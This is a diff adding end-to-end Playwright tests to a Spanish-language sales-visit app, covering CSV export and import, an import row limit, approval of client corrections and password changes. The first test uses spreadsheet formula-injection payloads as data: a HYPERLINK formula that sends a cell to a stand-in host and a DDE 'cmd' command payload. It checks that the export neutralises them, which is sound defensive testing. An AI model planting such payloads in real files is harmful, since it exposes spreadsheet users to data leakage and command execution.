@@ -219,3 +219,169 @@ test.describe('clients', () => {
     );
   });
 });
+
+test.describe('spreadsheet formulas', () => {
+  test('a client and observations a spreadsheet would run reach the CSV as text; the import reads them back as text', async ({
+    page,
+  }) => {
+    const representative = await apiAs(page, 'asesor2@pasolia.bo');
+    const now = new Date().toISOString();
+    await representative.post('/api/shifts/start', { occurredAt: now });
+    const visitId = randomUUID();
+    const spot = { lat: -17.3842, lng: -66.1503 };
+    await representative.post('/api/visits/check-in', { visitId, occurredAt: now, ...spot });
+    await representative.patch(`/api/visits/${visitId}/client`, {
+      name: '=HYPERLINK("http://x.example/?"&A1,"ver")',
+      lastName: 'Arce',
+      specialtyId: 'sp-pediatrics',
+      placeName: '@SUM(1+1)',
+      phone: '+591 71234567',
+    });
+    const closed = await representative.post(`/api/visits/${visitId}/check-out`, {
+      status: 'SUCCESS',
+      successReason: 'PRODUCT_PRESENTATION',
+      description: "+1+cmd|' /C calc'!A0",
+      occurredAt: new Date().toISOString(),
+      ...spot,
+    });
+    expect(closed.ok()).toBe(true);
+
+    await signInAsSupervisor(page);
+    await page.getByRole('link', { name: 'Visitas' }).click();
+    await page.getByLabel('Buscar').fill('Arce');
+    await expect(page.getByTestId('visit-row').filter({ hasText: 'HYPERLINK' })).toHaveCount(1);
+    const download = page.waitForEvent('download');
+    await page.getByRole('button', { name: 'Descargar CSV' }).click();
+    const text = await readFile((await (await download).path())!, 'utf8');
+    const line = text.split('\r\n').find((each) => each.includes('HYPERLINK'))!;
+    expect(line).toContain(';"\'=HYPERLINK(""http://x.example/?""&A1,""ver"") Arce";');
+    expect(line).toContain(";'+591 71234567;");
+    expect(line).toContain(";'@SUM(1+1);");
+    expect(line).toContain(";'+1+cmd|' /C calc'!A0;");
+    // No text cell of the file begins with a character a spreadsheet runs.
+    const cells = line.split(';').map((cell) => cell.replace(/^"/, ''));
+    expect(cells.filter((cell) => /^[=+@\t\r]/.test(cell) || /^-(?!\d+,\d+$)/.test(cell))).toEqual([]);
+
+    await page.getByRole('link', { name: 'Clientes' }).click();
+    const choose = page.getByLabel('Elegir archivo CSV');
+    await expect(choose).toBeEnabled();
+    await choose.setInputFiles({
+      name: 'clientes.csv',
+      mimeType: 'text/csv',
+      buffer: Buffer.from(
+        `Nombres;Apellidos;Lugar;Teléfono\n"'=HYPERLINK(""http://x"")";'-Paz;'@SUM(1);'+591 72222222\n`,
+      ),
+    });
+    const preview = page.getByRole('table', { name: 'Vista previa de la importación' });
+    await expect(preview.getByRole('row').nth(1)).toContainText('=HYPERLINK("http://x") -Paz');
+    await expect(preview.getByRole('row').nth(1)).toContainText('@SUM(1)');
+    await expect(preview.getByRole('row').nth(1)).toContainText('+591 72222222');
+    await page.getByRole('button', { name: 'Importar 1 cliente' }).click();
+    await expect(page.getByText('Se agregó 1 cliente; 0 ya estaban registrados.')).toBeVisible();
+    await page.getByLabel('Buscar').fill('-Paz');
+    await expect(
+      page.getByTestId('client-row').filter({ hasText: '=HYPERLINK("http://x") -Paz' }),
+    ).toHaveCount(1);
+  });
+});
+
+test.describe('import limits', () => {
+  test('a file of more rows than one import takes is refused before the preview, with the reason', async ({
+    page,
+  }) => {
+    await signInAsSupervisor(page);
+    await page.getByRole('link', { name: 'Clientes' }).click();
+    const choose = page.getByLabel('Elegir archivo CSV');
+    await expect(choose).toBeEnabled();
+    const rows = Array.from({ length: 1500 }, (_, n) => `Cliente ${n};Prueba;Farmacia ${n}`).join('\n');
+    await choose.setInputFiles({
+      name: 'clientes.csv',
+      mimeType: 'text/csv',
+      buffer: Buffer.from(`Nombres;Apellidos;Lugar\n${rows}\n`),
+    });
+    await expect(
+      page.getByText(
+        'El archivo tiene 1500 filas y se importan hasta 1000 por vez: divídelo en varios archivos.',
+      ),
+    ).toBeVisible();
+    await expect(page.getByRole('table', { name: 'Vista previa de la importación' })).toHaveCount(0);
+    await expect(page.getByRole('button', { name: /^Importar \d/ })).toHaveCount(0);
+  });
+});
+
+test.describe('corrections waiting for approval', () => {
+  test('a colleague’s new name and phone of a client wait; "Aceptar" makes the phone the client’s, "Rechazar" keeps its name', async ({
+    page,
+  }, testInfo) => {
+    // The demo's clients were registered by asesor@pasolia.bo; asesor2 corrects one on a visit.
+    const colleague = await apiAs(page, 'asesor2@pasolia.bo');
+    const [client] = (await (await colleague.get('/api/clients/search?limit=1')).json()).clients;
+    const now = new Date().toISOString();
+    await colleague.post('/api/shifts/start', { occurredAt: now });
+    const visitId = randomUUID();
+    const spot = { lat: -17.3842, lng: -66.1503 };
+    await colleague.post('/api/visits/check-in', { visitId, occurredAt: now, ...spot });
+    await colleague.patch(`/api/visits/${visitId}/client`, {
+      clientId: client.id,
+      corrections: { name: 'Nombre Propuesto', phone: '79990000' },
+    });
+    const closed = await colleague.post(`/api/visits/${visitId}/check-out`, {
+      status: 'SUCCESS',
+      successReason: 'PRODUCT_PRESENTATION',
+      occurredAt: new Date().toISOString(),
+      ...spot,
+    });
+    expect((await closed.json()).client).toMatchObject({ name: 'Nombre Propuesto', phone: '79990000' });
+
+    await signInAsSupervisor(page);
+    await page.getByRole('link', { name: 'Clientes' }).click();
+    const waiting = page.getByRole('table', { name: 'Correcciones propuestas' });
+    const phone = waiting.getByTestId('client-proposal').filter({ hasText: 'Teléfono' });
+    const name = waiting.getByTestId('client-proposal').filter({ hasText: 'Nombres' });
+    await expect(phone).toContainText('79990000');
+    await expect(phone).toContainText('Luis Fernando Gutiérrez Arce');
+    await expect(name).toContainText(client.name);
+    await expect(name).toContainText('Nombre Propuesto');
+    await keepScreenshot(page, testInfo, 'panel-client-proposals');
+
+    await phone.getByRole('button', { name: 'Aceptar' }).click();
+    await expect(
+      page.getByRole('region', { name: 'Correcciones por aprobar' }).getByRole('status'),
+    ).toContainText('«79990000» aceptado');
+    await name.getByRole('button', { name: 'Rechazar' }).click();
+    await expect(page.getByText('Ninguna corrección espera aprobación.')).toBeVisible();
+    await page.getByLabel('Buscar').fill(`${client.name} ${client.lastName}`);
+    await expect(page.getByTestId('client-row').filter({ hasText: '79990000' })).toHaveCount(1);
+  });
+});
+
+test.describe('one’s own password', () => {
+  test('"Cambiar contraseña" needs the current one; the panel stays signed in and the old password no longer works', async ({
+    page,
+  }) => {
+    await signInAsSupervisor(page);
+    await page.getByRole('button', { name: 'Cambiar contraseña' }).click();
+    const form = page.getByRole('form', { name: 'Cambiar mi contraseña' });
+    await form.getByLabel('Contraseña actual').fill('no-es-la-actual');
+    await form.getByLabel('Nueva contraseña').fill('jefatura-nueva-7');
+    await form.getByRole('button', { name: 'Guardar' }).click();
+    await expect(form.getByRole('alert')).toHaveText('La contraseña actual no es correcta.');
+    await form.getByLabel('Contraseña actual').fill(DEMO_PASSWORD);
+    await form.getByLabel('Nueva contraseña').fill('1234567890');
+    await form.getByRole('button', { name: 'Guardar' }).click();
+    await expect(form.getByRole('alert')).toHaveText('Esa contraseña es de las más usadas: elige otra.');
+    await form.getByLabel('Nueva contraseña').fill('jefatura-nueva-7');
+    await form.getByRole('button', { name: 'Guardar' }).click();
+    await expect(page.getByText('Contraseña cambiada. Tus otras sesiones se cerraron.')).toBeVisible();
+
+    // The panel goes on with its new sign-in, across a reload.
+    await page.reload();
+    await page.getByRole('link', { name: 'Cuentas' }).click();
+    await expect(page.getByTestId('account-row').first()).toBeVisible();
+    const old = await page.request.post('/api/auth/login', {
+      data: { email: 'admin@pasolia.bo', password: DEMO_PASSWORD },
+    });
+    expect(old.status()).toBe(401);
+    await apiAs(page, 'admin@pasolia.bo', 'jefatura-nueva-7');
+  });
+});
